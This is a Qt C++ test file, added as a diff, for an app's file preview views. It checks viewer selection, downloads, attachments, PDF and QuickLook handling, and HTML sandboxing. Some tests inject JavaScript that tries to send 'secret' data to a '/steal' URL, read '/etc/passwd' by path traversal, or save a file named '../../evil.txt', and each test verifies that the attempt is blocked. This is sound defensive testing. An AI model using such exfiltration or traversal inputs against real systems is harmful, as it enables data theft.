@@ -1,0 +1,395 @@
+#include "../service/StoreFixture.h"
+
+#include "files/BriefingViewerSheet.h"
+#include "files/EnvironmentFileSchemeHandler.h"
+#include "files/HTMLPreviewView.h"
+#include "files/PDFPreviewView.h"
+#include "files/QuickLookPreviewView.h"
+#include "files/UnifiedFilePreviewView.h"
+#include "files/ZoomableImageView.h"
+
+#include "app/state/AppState.h"
+#include "platform/AppPaths.h"
+#include "platform/ExternalBrowser.h"
+#include "service/FilesManager.h"
+
+#include <QApplication>
+#include <QBuffer>
+#include <QDeadlineTimer>
+#include <QImage>
+#include <QPainter>
+#include <QPdfDocument>
+#include <QPdfWriter>
+#include <QSignalSpy>
+#include <QWebEnginePage>
+#include <QWebEngineView>
+
+using namespace brevanto;
+using namespace brevanto::test;
+
+namespace {
+
+QByteArray pngBytes(int width, int height, QColor color = Qt::red)
+{
+    QImage image(width, height, QImage::Format_RGB32);
+    image.fill(color);
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    image.save(&buffer, "PNG");
+    return bytes;
+}
+
+QByteArray pdfBytes(int pages)
+{
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    QPdfWriter writer(&buffer);
+    QPainter painter(&writer);
+    for (int page = 0; page < pages; ++page) {
+        if (page > 0)
+            writer.newPage();
+        painter.drawText(100, 100, QStringLiteral("Page %1").arg(page + 1));
+    }
+    painter.end();
+    return bytes;
+}
+
+QVariant evaluate(QWebEngineView *view, const QString &script)
+{
+    QVariant result;
+    bool done = false;
+    view->page()->runJavaScript(script, [&](const QVariant &value) {
+        result = value;
+        done = true;
+    });
+    // A guard against a script that never answers, not a wait of the test.
+    QDeadlineTimer guard(std::chrono::seconds(20));
+    while (!done && !guard.hasExpired())
+        QTest::qWait(5);
+    return result;
+}
+
+bool waitForLoad(QWebEngineView *view)
+{
+    QSignalSpy loaded(view->page(), &QWebEnginePage::loadFinished);
+    if (!loaded.wait(30000))
+        return false;
+    return loaded.first().first().toBool();
+}
+
+} // namespace
+
+class FilePreviewTest : public QObject {
+    Q_OBJECT
+
+    StoreFixture f;
+    AppState appState;
+
+    QStringList downloads() const
+    {
+        QStringList out;
+        for (const RecordedRequest &request : f.server->requests())
+            out.append(QString::fromUtf8(request.method + ' ' + request.target));
+        return out;
+    }
+
+private Q_SLOTS:
+    void initTestCase() { StoreFixture::useTemporaryDataRoot(); }
+    void init()
+    {
+        f.setUp();
+        appState.setPendingAttachments({});
+        appState.setShouldNavigateToNewTask(false);
+    }
+    void cleanup()
+    {
+        ExternalBrowser::setOpener({});
+        f.tearDown();
+    }
+
+    void previewLoadsAndChoosesItsViewer_data()
+    {
+        QTest::addColumn<QString>("path");
+        QTest::addColumn<QByteArray>("bytes");
+        QTest::addColumn<QString>("viewer");
+        QTest::newRow("markdown by absolute path") << "/workspace/docs/a.md" << QByteArray("# Title\n\nText") << "markdown";
+        QTest::newRow("pdf in capitals") << "REPORT.PDF" << pdfBytes(2) << "pdf";
+        QTest::newRow("image") << "pic.png" << pngBytes(8, 8) << "image";
+        QTest::newRow("broken image") << "pic.png" << QByteArray("nope") << "message";
+        QTest::newRow("text") << "main.py" << QByteArray("print(1)") << "text";
+        QTest::newRow("office") << "sheet.xlsx" << QByteArray("PK") << "quicklook";
+        QTest::newRow("unknown") << "data.bin" << QByteArray("x") << "unavailable";
+    }
+    void previewLoadsAndChoosesItsViewer()
+    {
+        QFETCH(QString, path);
+        QFETCH(QByteArray, bytes);
+        QFETCH(QString, viewer);
+        f.server->always("GET", "/v1/environments/E/files/download/" + QUrl::toPercentEncoding(path, "/"),
+                         ScriptedAnswer::text(200, bytes));
+        EnvironmentFile file;
+        file.path = path;
+        file.type = QStringLiteral("file");
+        UnifiedFilePreviewView view(FilePreviewSource::environmentFile(file, QStringLiteral("E")), appState,
+                                    FilesManager::shared(), {});
+        view.resize(800, 600);
+        view.setOnScreen(true);
+        QCOMPARE(view.content(), UnifiedFilePreviewView::Content::loading);
+        QTRY_VERIFY(view.content() != UnifiedFilePreviewView::Content::loading);
+        // The path goes to the service as listed.
+        QCOMPARE(downloads().first(), "GET /v1/environments/E/files/download/" + QUrl::toPercentEncoding(path, "/"));
+        QWidget *shown = view.viewer();
+        if (viewer == QLatin1String("unavailable")) {
+            QVERIFY(!shown);
+            return;
+        }
+        QVERIFY(shown);
+        if (viewer == QLatin1String("pdf"))
+            QVERIFY(qobject_cast<PDFPreviewView *>(shown));
+        else if (viewer == QLatin1String("image"))
+            QVERIFY(qobject_cast<ZoomableImageView *>(shown));
+        else if (viewer == QLatin1String("quicklook"))
+            QVERIFY(qobject_cast<QuickLookPreviewView *>(shown));
+        else
+            QVERIFY(!qobject_cast<PDFPreviewView *>(shown) && !qobject_cast<ZoomableImageView *>(shown));
+    }
+
+    void loadOutcomes()
+    {
+        // A failed download is the error view, not an empty viewer.
+        f.server->always("GET", "/v1/environments/E/files/download/gone.txt", ScriptedAnswer::json(404, QJsonObject{}));
+        EnvironmentFile gone;
+        gone.path = QStringLiteral("gone.txt");
+        UnifiedFilePreviewView failed(FilePreviewSource::environmentFile(gone, QStringLiteral("E")), appState,
+                                      FilesManager::shared(), {});
+        failed.setOnScreen(true);
+        QTRY_COMPARE(failed.content(), UnifiedFilePreviewView::Content::error);
+        QVERIFY(failed.loadError());
+
+        // A created file without an environment has nothing to download: unavailable, no request.
+        const int before = f.server->requestCount();
+        UnifiedFilePreviewView none(FilePreviewSource::createdFile(CreatedFile{"1", "/workspace/a.md", "created"},
+                                                                   std::nullopt),
+                                    appState, FilesManager::shared(), {});
+        none.setOnScreen(true);
+        QCOMPARE(none.content(), UnifiedFilePreviewView::Content::unavailable);
+        none.download();
+        QVERIFY(!none.isDownloading());
+        QCOMPARE(f.server->requestCount(), before);
+
+        // An attachment's own image bytes show without a download.
+        MessageAttachment attachment;
+        attachment.id = QStringLiteral("a");
+        attachment.name = QStringLiteral("photo.png");
+        attachment.imageData = pngBytes(4, 4);
+        UnifiedFilePreviewView own(FilePreviewSource::attachment(attachment, QStringLiteral("E")), appState,
+                                   FilesManager::shared(), {});
+        own.setOnScreen(true);
+        QCOMPARE(own.content(), UnifiedFilePreviewView::Content::viewer);
+        QVERIFY(qobject_cast<ZoomableImageView *>(own.viewer()));
+        QCOMPARE(f.server->requestCount(), before);
+    }
+
+    void attachToTaskReplacesPending()
+    {
+        PendingAttachment a;
+        a.name = QStringLiteral("a");
+        PendingAttachment b;
+        b.name = QStringLiteral("b");
+        appState.setPendingAttachments({a, b});
+        bool dismissed = false;
+        UnifiedFilePreviewView view(FilePreviewSource::directData("notes", "hello", "TXT"), appState,
+                                    FilesManager::shared(), [&] { dismissed = true; });
+        view.setOnScreen(true);
+        view.attachToTask();
+        QCOMPARE(appState.pendingAttachments().size(), 1);
+        const PendingAttachment &pending = appState.pendingAttachments().first();
+        QCOMPARE(pending.name, QStringLiteral("notes"));
+        QCOMPARE(pending.data, QByteArray("hello"));
+        QCOMPARE(pending.type, PendingAttachment::AttachmentType::file);
+        QVERIFY(!pending.workspacePath);
+        QVERIFY(!pending.environmentId);
+        QVERIFY(appState.shouldNavigateToNewTask());
+        QVERIFY(dismissed);
+    }
+
+    void downloadSavesAPrivateCopy()
+    {
+        QString savedFrom;
+        QString savedName;
+        UnifiedFilePreviewView::setSaveLocationChooser([&](QWidget *, const QString &copy, const QString &name) {
+            savedFrom = copy;
+            savedName = name;
+        });
+        MessageAttachment attachment;
+        attachment.id = QStringLiteral("a");
+        attachment.name = QStringLiteral("../../evil.txt");
+        UnifiedFilePreviewView view(FilePreviewSource::attachment(attachment, std::nullopt, QByteArray("data")), appState,
+                                    FilesManager::shared(), {});
+        view.setOnScreen(true);
+        view.download();
+        UnifiedFilePreviewView::setSaveLocationChooser({});
+        QVERIFY(savedFrom.startsWith(AppPaths::privateTempDirectory() + QLatin1Char('/')));
+        QCOMPARE(QFileInfo(savedFrom).fileName(), QStringLiteral("evil.txt"));
+        QFile copy(savedFrom);
+        QVERIFY(copy.open(QIODevice::ReadOnly));
+        QCOMPARE(copy.readAll(), QByteArray("data"));
+    }
+
+    void pdfKeepsItsStateForTheSameBytes()
+    {
+        const QByteArray first = pdfBytes(3);
+        PDFPreviewView view(first);
+        QCOMPARE(view.document()->pageCount(), 3);
+        QPdfDocument *shown = view.document();
+        view.setData(first);
+        QCOMPARE(view.document(), shown);
+        view.setData(QByteArray("not a pdf"));
+        QCOMPARE(view.document(), shown);
+        QCOMPARE(view.shownData(), first);
+        view.setData(pdfBytes(5));
+        QVERIFY(view.document() != shown);
+        QCOMPARE(view.document()->pageCount(), 5);
+    }
+
+    void quickLookCopiesBelongToTheirPreview()
+    {
+        QList<QUrl> opened;
+        QuickLookPreviewView::setFileOpener([&](const QUrl &url) {
+            opened.append(url);
+            return true;
+        });
+        auto first = std::make_unique<QuickLookPreviewView>("one", QStringLiteral("../report.docx"));
+        QuickLookPreviewView second("two", QStringLiteral("report.docx"));
+        QVERIFY(first->tempFilePath() && second.tempFilePath());
+        QVERIFY(*first->tempFilePath() != *second.tempFilePath());
+        QCOMPARE(QFileInfo(*first->tempFilePath()).fileName(), QStringLiteral("report.docx"));
+        const QString old = *second.tempFilePath();
+        // Same bytes and name: nothing rewritten; a new name: the old copy goes.
+        second.update("two", QStringLiteral("report.docx"));
+        QCOMPARE(*second.tempFilePath(), old);
+        second.update("two", QStringLiteral("renamed.docx"));
+        QVERIFY(!QFile::exists(old));
+        QVERIFY(second.openInDefaultApplication());
+        QCOMPARE(opened.last(), QUrl::fromLocalFile(*second.tempFilePath()));
+        const QString firstCopy = *first->tempFilePath();
+        first.reset();
+        QVERIFY(!QFile::exists(firstCopy));
+        QVERIFY(QFile::exists(*second.tempFilePath()));
+        QuickLookPreviewView::setFileOpener({});
+    }
+
+    void htmlPageLoadsItsResourcesThroughTheScheme()
+    {
+        f.server->always("GET", "/v1/environments/E/files/download/site/img/pic.png",
+                         ScriptedAnswer::text(200, pngBytes(4, 3)));
+        f.server->always("GET", "/v1/environments/E/files/download/site/img/bg.png",
+                         ScriptedAnswer::text(200, pngBytes(2, 2, Qt::blue)));
+        f.server->always("GET", "/v1/environments/E/files/download/site/css/site.css",
+                         ScriptedAnswer::text(200, "body { color: rgb(1, 2, 3); }\n"
+                                                   "#bg { background-image: url(\"../img/bg.png\"); }"));
+        f.server->always("GET", "/steal", ScriptedAnswer::text(200, "got it"));
+        const QByteArray page = "<html><head><link rel=\"stylesheet\" href=\"css/site.css\"></head><body>"
+                                "<img id=\"pic\" src=\"img/pic.png\"><div id=\"bg\">x</div></body></html>";
+        HTMLPreviewView view(page, QStringLiteral("E"), QStringLiteral("site"), FilesManager::shared());
+        view.resize(600, 400);
+        view.show();
+        QVERIFY(waitForLoad(view.webView()));
+        QTRY_COMPARE_WITH_TIMEOUT(evaluate(view.webView(), "document.getElementById('pic').naturalWidth").toInt(), 4, 20000);
+        QCOMPARE(evaluate(view.webView(), "getComputedStyle(document.body).color").toString(),
+                 QStringLiteral("rgb(1, 2, 3)"));
+        // The dark style is in, and a relative address inside the style sheet resolved too.
+        QCOMPARE(evaluate(view.webView(), "getComputedStyle(document.body).backgroundColor").toString(),
+                 QStringLiteral("rgb(28, 28, 30)"));
+        QTRY_VERIFY_WITH_TIMEOUT(downloads().contains("GET /v1/environments/E/files/download/site/img/bg.png"), 20000);
+
+        // A script's request to anywhere else never leaves.
+        const QString steal = f.server->baseUrl() + QStringLiteral("/steal?data=secret");
+        evaluate(view.webView(), QStringLiteral("fetch('%1').then(() => document.title = 'sent', "
+                                                "() => document.title = 'blocked'); (new Image()).src = '%1&img=1'; 1")
+                                     .arg(steal));
+        QTRY_COMPARE_WITH_TIMEOUT(view.webView()->title(), QStringLiteral("blocked"), 20000);
+        for (const QString &request : downloads())
+            QVERIFY2(!request.contains(QLatin1String("/steal")), qPrintable(request));
+        // Nor can it read through the scheme what lies outside the workspace or post to it.
+        evaluate(view.webView(), "fetch('env-file:///site/../../etc/passwd').then(() => document.title = 'read', "
+                                 "() => document.title = 'refused'); 1");
+        QTRY_COMPARE_WITH_TIMEOUT(view.webView()->title(), QStringLiteral("refused"), 20000);
+    }
+
+    void linksLeaveThroughTheOpener()
+    {
+        QList<QUrl> opened;
+        ExternalBrowser::setOpener([&](const QUrl &url) {
+            opened.append(url);
+            return true;
+        });
+        HTMLPreviewView view("<a id=\"out\" href=\"https://example.com/x\">out</a>", QStringLiteral("E"), std::nullopt,
+                             FilesManager::shared());
+        view.resize(400, 300);
+        view.show();
+        QVERIFY(waitForLoad(view.webView()));
+        const QUrl page = view.pageUrl();
+        evaluate(view.webView(), "document.getElementById('out').click(); 1");
+        QTRY_COMPARE_WITH_TIMEOUT(opened.size(), 1, 20000);
+        QCOMPARE(opened.first(), QUrl("https://example.com/x"));
+        QCOMPARE(view.pageUrl(), page);
+    }
+
+    void closingMidDownloadIsSafe()
+    {
+        f.server->always("GET", "/v1/environments/E/files/download/slow.png",
+                         ScriptedAnswer::text(200, pngBytes(2, 2)).pauseBeforeHead());
+        auto view = std::make_unique<HTMLPreviewView>("<img src=\"slow.png\">", QStringLiteral("E"), std::nullopt,
+                                                      FilesManager::shared());
+        view->show();
+        QVERIFY(f.server->waitForPause(std::chrono::seconds(30)));
+        view.reset();
+        f.server->resume();
+        QTRY_VERIFY(f.server->pausedCount() == 0);
+        QTest::qWait(0);
+    }
+
+    void briefingPlaceholdersAndLinks()
+    {
+        for (const std::optional<QString> &address :
+             {std::optional<QString>(), std::optional<QString>(""), std::optional<QString>("not a url"),
+              std::optional<QString>("file:///etc/passwd")}) {
+            BriefingViewerSheet sheet(address, QStringLiteral("2026-03-10"), {});
+            QVERIFY(!sheet.webView());
+        }
+        f.server->always("GET", "/briefing/today",
+                         ScriptedAnswer::text(200, "<html><body><a id=\"l\" href=\"https://news.example/x\">x</a>"
+                                                   "</body></html>")
+                             .header("Content-Type", "text/html"));
+        QList<QUrl> opened;
+        ExternalBrowser::setOpener([&](const QUrl &url) {
+            opened.append(url);
+            return true;
+        });
+        bool closed = false;
+        BriefingViewerSheet sheet(f.server->baseUrl() + QStringLiteral("/briefing/today"), std::nullopt,
+                                  [&] { closed = true; });
+        QVERIFY(sheet.webView());
+        sheet.resize(600, 400);
+        sheet.show();
+        QVERIFY(waitForLoad(sheet.webView()));
+        evaluate(sheet.webView(), "document.getElementById('l').click(); 1");
+        QTRY_COMPARE_WITH_TIMEOUT(opened.size(), 1, 20000);
+        QCOMPARE(opened.first(), QUrl("https://news.example/x"));
+        QCOMPARE(sheet.webView()->url(), QUrl(f.server->baseUrl() + QStringLiteral("/briefing/today")));
+    }
+};
+
+int main(int argc, char **argv)
+{
+    EnvironmentFileSchemeHandler::registerScheme();
+    QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts);
+    QApplication app(argc, argv);
+    FilePreviewTest test;
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_file_preview.moc"
